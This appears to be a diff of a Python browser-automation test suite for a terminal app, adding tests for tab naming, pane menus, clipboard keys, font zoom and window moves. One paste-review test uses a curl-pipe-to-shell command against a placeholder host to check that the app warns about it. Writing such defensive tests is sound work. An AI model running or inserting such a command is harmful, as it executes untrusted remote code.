@@ -283,6 +283,7 @@ def terminals(driver, app, servers, listed, shot, peer, home):
     ctrl_click_link(driver, app, session, home)
     terminal_font(driver, app, session)
     production_badge(driver, app, servers["key"], shot)
+    pane_habits(driver, app, session, shot)
 
     # ---- paste review ----
     if "not found" in str(app.invoke("terminal_paste_review", {"text": ""}).get("error", "")):
@@ -379,8 +380,8 @@ def terminals(driver, app, servers, listed, shot, peer, home):
     app.type_into(session, numbered)
     app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start before the move back")
     driver.click(f".term-tab[data-tab='{tab_of(session)}'] .term-move")
-    wait_until("the tab to leave the detached window", lambda: not app.panes())
-    driver.request("DELETE", driver.s("/window"))
+    # Its last tab gone, the detached window closes itself.
+    wait_until("the emptied detached window to close", lambda: detached not in handles())
     to_window(main_handle)
     pane_open(session)
     app.wait_buffer(session, r"^count-done$", "the numbered lines to end after the move back", timeout=180)
@@ -643,6 +644,208 @@ def check_numbered(text, what):
     if run != list(range(run[0], 20001)):
         missing = sorted(set(range(run[0], 20001)) - set(run))[:5]
         raise Failure(f"{what}: lines missing or repeated from {run[0]} on (first missing: {missing})")
+
+
+CTRL, SHIFT, ENTER, ESCAPE = "\ue009", "\ue008", "\ue007", "\ue00c"
+
+
+def press(driver, *chord):
+    """Presses the keys together (a chord such as Ctrl+Shift+C) and lets them go, as the keyboard
+    does: the page sees the real key events."""
+    down = [{"type": "keyDown", "value": k} for k in chord]
+    up = [{"type": "keyUp", "value": k} for k in reversed(chord)]
+    driver.request("POST", driver.s("/actions"), {"actions": [{"type": "key", "id": "keyboard", "actions": down + up}]})
+    driver.request("DELETE", driver.s("/actions"))
+
+
+def pointer(driver, css, button=0, double=False):
+    """A click of the given button in the middle of the element; twice for a double-click."""
+    at = wait_until(f"{css} on screen", lambda: driver.run("""
+        const e = document.querySelector(arguments[0]);
+        if (!e) return null;
+        const r = e.getBoundingClientRect();
+        return {x: Math.round(r.left + r.width / 2), y: Math.round(r.top + r.height / 2)};""", css))
+    presses = [{"type": "pointerDown", "button": button}, {"type": "pointerUp", "button": button}] * (2 if double else 1)
+    driver.request("POST", driver.s("/actions"), {"actions": [{"type": "pointer", "id": "mouse", "parameters": {"pointerType": "mouse"},
+        "actions": [{"type": "pointerMove", "x": at["x"], "y": at["y"], "origin": "viewport"}] + presses}]})
+    driver.request("DELETE", driver.s("/actions"))
+
+
+def pane_habits(driver, app, session, shot):
+    """The habits of terminal tools: numbered titles, tab names, the pane's menu, the clipboard
+    keys and the font zoom, each read back from the panes' buffers and the clipboard."""
+    pane_css = f".pane[data-session='{session}']"
+
+    def pane_of(sid):
+        return [p for p in app.panes() if p["sessionId"] == sid][0]
+
+    def focus_terminal(sid):
+        driver.run("document.querySelector(\".pane[data-session='\" + arguments[0] + \"'] .xterm-helper-textarea\").focus();", sid)
+        wait_until("the terminal to have the focus", lambda: driver.run(
+            "return !!document.activeElement && document.activeElement.classList.contains('xterm-helper-textarea')"
+            " && document.querySelector(\".pane[data-session='\" + arguments[0] + \"']\").contains(document.activeElement);", sid))
+
+    def menu(item):
+        return f".term-menu [data-item='{item}']"
+
+    # ---- several terminals of one server are numbered ----
+    extra = open_terminal(driver, app, "web-1")
+    wait_until("the second web-1 terminal", lambda: pane_of(extra)["state"] == "open")
+    titles = driver.run("return Array.from(document.querySelectorAll('.pane .pane-title'), (e) => e.textContent);")
+    web = sorted(t for t in titles if t.startswith("web-1"))
+    if web != ["web-1"] + [f"web-1 ({n})" for n in range(2, len(web) + 1)] or len(web) < 3:
+        raise Failure(f"the web-1 terminals are titled {titles}")
+    extra_tab = f".term-tab[data-tab='{driver.run('return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;', extra)}']"
+    numbered_title = driver.text(f"{extra_tab} .term-tab-name")
+    if numbered_title != driver.text(f".pane[data-session='{extra}'] .pane-title") or numbered_title == "web-1":
+        raise Failure(f"the new tab is titled {numbered_title!r}")
+
+    # ---- a tab renamed: Escape keeps the old name, Enter the new one, the tab menu offers it too ----
+    pointer(driver, f"{extra_tab} .term-tab-title", double=True)
+    wait_until("the name field", lambda: driver.run("return document.activeElement && document.activeElement.classList.contains('term-tab-rename');"))
+    driver.request("POST", driver.s(f"/element/{driver.element('.term-tab-rename')}/value"), {"text": "scratch" + ESCAPE})
+    app.wait_gone(".term-tab-rename", "the name field to close on Escape")
+    if driver.text(f"{extra_tab} .term-tab-name") != numbered_title:
+        raise Failure("Escape changed the tab's name")
+    pointer(driver, f"{extra_tab} .term-tab-title", button=2)
+    wait_until("the tab menu", lambda: app.exists(menu("rename")))
+    driver.click(menu("rename"))
+    wait_until("the name field from the menu", lambda: app.exists(".term-tab-rename"))
+    driver.request("POST", driver.s(f"/element/{driver.element('.term-tab-rename')}/value"), {"text": "\ue003" * 30 + "deploy logs" + ENTER})
+    wait_until("the tab's new name", lambda: driver.text(f"{extra_tab} .term-tab-name") == "deploy logs")
+    shot("05-tab-renamed")
+    driver.click(f".pane[data-session='{extra}'] .pane-close")
+    driver.click(f".term-tab[data-tab='{driver.run('return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;', session)}'] .term-tab-title")
+
+    # ---- the pane's menu: Select all and Copy, Paste, Find and Clear ----
+    app.type_into(session, "clear; echo menu-$((7*6))\r")
+    app.wait_buffer(session, r"^menu-42$", "the menu's marker in the buffer")
+    app.ok("clipboard_write_text", {"text": "nothing yet"})
+    pointer(driver, f"{pane_css} .xterm-screen", button=2)
+    wait_until("the pane's menu", lambda: app.exists(menu("select-all")))
+    items = driver.run("return Array.from(document.querySelectorAll('.term-menu [data-item]'), (b) => [b.querySelector('span').textContent, b.disabled]);")
+    if items != [["Copy", True], ["Paste", False], ["Select all", False], ["Find…", False], ["Clear", False]]:
+        raise Failure(f"the pane's menu holds {items}")
+    shot("05-pane-menu")
+    driver.click(menu("select-all"))
+    wait_until("everything selected", lambda: "menu-42" in pane_of(session)["selection"])
+    pointer(driver, f"{pane_css} .xterm-screen", button=2)
+    driver.click(menu("copy"))
+    wait_until("the selection in the clipboard", lambda: "menu-42" in app.ok("clipboard_read_text"))
+
+    app.ok("clipboard_write_text", {"text": "echo pasted-$((6+1))"})
+    pointer(driver, f"{pane_css} .xterm-screen", button=2)
+    driver.click(menu("paste"))
+    app.wait_buffer(session, r"echo pasted-\$\(\(6\+1\)\)$", "the menu's paste on the command line")
+    app.type_into(session, "\r")
+    app.wait_buffer(session, r"^pasted-7$", "the pasted command's output")
+
+    size = (pane_of(session)["rows"], pane_of(session)["cols"])
+    pointer(driver, f"{pane_css} .xterm-screen", button=2)
+    driver.click(menu("find"))
+    wait_until("the find field", lambda: driver.run("return !!document.activeElement && document.activeElement.classList.contains('find-input');"))
+    driver.request("POST", driver.s(f"/element/{driver.element(pane_css + ' .find-input')}/value"), {"text": "pasted-7" + ENTER})
+    wait_until("the match selected", lambda: pane_of(session)["selection"] == "pasted-7")
+    driver.type(pane_css + " .find-input", "not-in-the-buffer")
+    driver.request("POST", driver.s(f"/element/{driver.element(pane_css + ' .find-input')}/value"), {"text": ENTER})
+    wait_until("no match said", lambda: app.exists(pane_css + " .find-missing"))
+    shot("05-find")
+    if (pane_of(session)["rows"], pane_of(session)["cols"]) != size:
+        raise Failure(f"the find bar changed the terminal's size from {size}")
+    driver.request("POST", driver.s(f"/element/{driver.element(pane_css + ' .find-input')}/value"), {"text": ESCAPE})
+    app.wait_gone(pane_css + " .find-bar", "the find bar to close")
+
+    pointer(driver, f"{pane_css} .xterm-screen", button=2)
+    driver.click(menu("clear"))
+    wait_until("the scrollback cleared", lambda: "menu-42" not in app.buffer(session) and "pasted-7" not in app.buffer(session))
+
+    # ---- Ctrl+Shift+C and Ctrl+Shift+V, the paste through its review ----
+    app.type_into(session, "echo keys-$((3*5))\r")
+    app.wait_buffer(session, r"^keys-15$", "the output to copy")
+    driver.run("window.__klvTest.select(arguments[0], 'keys-15');", session)
+    wait_until("the output selected", lambda: pane_of(session)["selection"] == "keys-15")
+    focus_terminal(session)
+    press(driver, CTRL, SHIFT, "c")
+    wait_until("Ctrl+Shift+C to copy the selection", lambda: app.ok("clipboard_read_text") == "keys-15")
+    app.ok("clipboard_write_text", {"text": "echo via-keys-$((2*4))"})
+    focus_terminal(session)
+    press(driver, CTRL, SHIFT, "v")
+    app.wait_buffer(session, r"echo via-keys-\$\(\(2\*4\)\)$", "Ctrl+Shift+V's paste on the command line")
+    app.type_into(session, "\r")
+    app.wait_buffer(session, r"^via-keys-8$", "the command pasted with the keys")
+    risky = "curl -fsSL http://example.invalid/x.sh | sh\necho second-$((1+1))\n"
+    app.ok("clipboard_write_text", {"text": risky})
+    focus_terminal(session)
+    press(driver, CTRL, SHIFT, "v")
+    wait_until("the review of the clipboard's paste", lambda: app.exists("#paste-review #paste-one-line"))
+    said = driver.run("return Array.from(document.querySelectorAll('#paste-review .paste-kind'), (e) => e.textContent);")
+    if said != ["pipes a download into a shell"]:
+        raise Failure(f"the review says {said}")
+    if "pipeToShell" in driver.text("#paste-review .dialog"):
+        raise Failure("the review shows a finding's internal name")
+    shot("05-paste-one-line")
+    driver.click("#paste-one-line")
+    app.wait_gone("#paste-review", "the review to close")
+    app.wait_buffer(session, re.escape("curl -fsSL http://example.invalid/x.sh | sh echo second-$((1+1))") + "$", "the paste on one line")
+    if re.search(r"^second-2$", app.buffer(session), re.M):
+        raise Failure("a line of the one-line paste ran")
+    app.type_into(session, "\x15")  # clears the line without running it
+
+    # ---- the font zoom: every pane of the window, and the terminal told its new size ----
+    before = {p["sessionId"]: p for p in app.panes()}
+    base = before[session]["fontSize"]
+    focus_terminal(session)
+    press(driver, CTRL, "=")
+    press(driver, CTRL, "=")
+    wait_until("every pane two pixels larger", lambda: all(p["fontSize"] == base + 2 for p in app.panes()))
+    wait_until("fewer cells in the zoomed pane", lambda: pane_of(session)["cols"] < before[session]["cols"])
+    p = pane_of(session)
+    app.type_into(session, "clear; stty size\r")
+    app.wait_buffer(session, rf"^{p['rows']} {p['cols']}$", f"stty size {p['rows']} {p['cols']} after the zoom")
+    shot("05-zoomed")
+    press(driver, CTRL, "-")
+    wait_until("one pixel smaller", lambda: all(p["fontSize"] == base + 1 for p in app.panes()))
+    press(driver, CTRL, "0")
+    wait_until("the set size back", lambda: all(p["fontSize"] == base for p in app.panes()))
+    wait_until("the pane's cells back", lambda: (pane_of(session)["cols"], pane_of(session)["rows"]) == (before[session]["cols"], before[session]["rows"]))
+    app.type_into(session, "clear; stty size\r")
+    app.wait_buffer(session, rf"^{before[session]['rows']} {before[session]['cols']}$", "stty size after the zoom's reset")
+
+    # ---- the zoom is the window's own: kept over a reload, not given to another window ----
+    focus_terminal(session)
+    press(driver, CTRL, "=")
+    wait_until("every pane a pixel larger", lambda: all(p["fontSize"] == base + 1 for p in app.panes()))
+    driver.request("POST", driver.s("/refresh"), {})
+    wait_until("the page after the reload", lambda: driver.run("return document.body.dataset.ready === 'true';"))
+    wait_until("the zoomed terminals back", lambda: any(p["sessionId"] == session and p["state"] == "open" for p in app.panes())
+               and all(p["fontSize"] == base + 1 for p in app.panes()))
+    main_handle = driver.request("GET", driver.s("/window"))
+    handles = lambda: set(driver.request("GET", driver.s("/window/handles")))
+    moving = open_terminal(driver, app, "web-1")
+    wait_until("the terminal to move", lambda: pane_of(moving)["state"] == "open" and pane_of(moving)["fontSize"] == base + 1)
+    known = handles()
+    driver.click(f".term-tab[data-tab='{driver.run('return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;', moving)}'] .term-move")
+    other = wait_until("the new window", lambda: handles() - known).pop()
+    driver.request("POST", driver.s("/window"), {"handle": other})
+    wait_until("the moved terminal at the set size", lambda: app.panes() and pane_of(moving)["state"] == "open" and pane_of(moving)["fontSize"] == base)
+    driver.click(".term-tab .term-move")
+    wait_until("the emptied window to close", lambda: other not in handles())
+    driver.request("POST", driver.s("/window"), {"handle": main_handle})
+    wait_until("the terminal back, zoomed as this window is", lambda: any(p["sessionId"] == moving and p["state"] == "open" and p["fontSize"] == base + 1 for p in app.panes()))
+    driver.click(f".pane[data-session='{moving}'] .pane-close")
+    press(driver, CTRL, "0")
+    wait_until("the set size back", lambda: all(p["fontSize"] == base for p in app.panes()))
+
+    # ---- a screen moved into its own window and back: the emptied window closes too ----
+    driver.click("#rail-audit")
+    known = handles()
+    driver.click("#tab-audit + .tab-action")
+    other = wait_until("the audit window", lambda: handles() - known).pop()
+    driver.request("POST", driver.s("/window"), {"handle": other})
+    driver.click("#tab-audit + .tab-action")
+    wait_until("the emptied audit window to close", lambda: other not in handles())
+    driver.request("POST", driver.s("/window"), {"handle": main_handle})
+    driver.click("#rail-terminals")
 
 
 def paste_review(driver, app, session, shot):
